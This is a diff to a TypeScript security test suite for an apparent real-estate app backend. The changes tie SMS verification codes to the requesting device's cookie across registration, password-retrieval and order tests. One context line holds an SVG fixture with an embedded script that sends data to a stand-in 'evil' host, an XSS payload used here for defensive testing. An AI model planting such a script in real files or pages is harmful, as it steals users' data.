@@ -63,9 +63,11 @@ async function signedIn(account: string, password = account + '123'): Promise<st
 
 const asUser = (cookie: string, headers: Record<string, string> = FORM) => ({ ...headers, cookie })
 
-async function smsCode(phone: string): Promise<string> {
-  await post(`/app-user/register/postSmsCode?phone=${phone}`)
-  return (await (await post(`/__test/sms?phone=${phone}`)).json()).data
+/** A code sent to the phone, and the cookie of the device that asked for it (only it can use the code). */
+async function smsCode(phone: string): Promise<{ code: string; cookie: string }> {
+  const sent = await post(`/app-user/register/postSmsCode?phone=${phone}`)
+  const cookie = sent.headers.getSetCookie().map((c) => c.split(';')[0]).join('; ')
+  return { code: (await (await post(`/__test/sms?phone=${phone}`)).json()).data, cookie }
 }
 
 async function passTime(ms: number): Promise<void> {
@@ -99,9 +101,9 @@ const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil/?" + 
 let nextPhone = 13900000100
 async function register(fields: string | Record<string, string>): Promise<Response> {
   const phone = String(nextPhone++)
-  const code = await smsCode(phone)
+  const { code, cookie } = await smsCode(phone)
   const base = form({ phone, roleId: '1', smsCode: code, password: 'secret66' })
-  return post('/app-user/register/registerOwner', `${typeof fields === 'string' ? fields : form(fields)}&${base}`)
+  return post('/app-user/register/registerOwner', `${typeof fields === 'string' ? fields : form(fields)}&${base}`, asUser(cookie))
 }
 
 /** A second device signed in to the owner, and whether it still is after `act` on the first. */
@@ -230,9 +232,9 @@ const cases: Case[] = [
   [
     'the right code after 5 wrong ones',
     async () => {
-      const code = await smsCode('13800000001')
-      for (const wrong of ['000000', '111111', '222222', '333333', '444444']) await post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: wrong }))
-      return post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: code }))
+      const { code, cookie } = await smsCode('13800000001')
+      for (const wrong of ['000000', '111111', '222222', '333333', '444444']) await post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: wrong }), asUser(cookie))
+      return post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: code }), asUser(cookie))
     },
     200,
     refused('验证码错误'),
@@ -240,9 +242,9 @@ const cases: Case[] = [
   [
     'the right code after 10 minutes',
     async () => {
-      const code = await smsCode('13800000001')
+      const { code, cookie } = await smsCode('13800000001')
       await passTime(10 * 60 * 1000 + 1000)
-      return post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: code }))
+      return post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: code }), asUser(cookie))
     },
     200,
     refused('验证码错误'),
@@ -264,7 +266,8 @@ const cases: Case[] = [
     'a second device after a password retrieval',
     () =>
       secondDeviceAfter(async () => {
-        const check = await post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: await smsCode('13800000001') }))
+        const sms = await smsCode('13800000001')
+        const check = await post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: sms.code }), asUser(sms.cookie))
         const ticket = check.headers.getSetCookie().map((c) => c.split(';')[0]).join('; ')
         await post('/app-user/user/retrievePassword', form({ account: 'owner', newPassword: 'found123' }), asUser(ticket))
       }),
@@ -444,9 +447,9 @@ async function secondBuyer(): Promise<string> {
 /** The buyer subscribes to a house of the first estate; answers the order's id. */
 async function subscribe(buyer: string, houseId: string): Promise<Response> {
   const clientPhone = String(nextPhone++)
-  const smsCodeSent = await smsCode(clientPhone)
-  const fields = { estateId: '1', houseId, clientName: '王二', clientPhone, clientCardNo: '330106199003071234', clientAddr: '杭州市西湖区文三路1号', clientEmail: '', smsCode: smsCodeSent }
-  return post(`${E}initOrderInfo`, form(fields), asUser(buyer))
+  const sms = await smsCode(clientPhone)
+  const fields = { estateId: '1', houseId, clientName: '王二', clientPhone, clientCardNo: '330106199003071234', clientAddr: '杭州市西湖区文三路1号', clientEmail: '', smsCode: sms.code }
+  return post(`${E}initOrderInfo`, form(fields), asUser(`${buyer}; ${sms.cookie}`))
 }
 
 const depositText = async (buyer: string, orderId: string) => (await call(buyer, `${E}payReserveMoney`, { paymentType: '1', orderId })).data as string
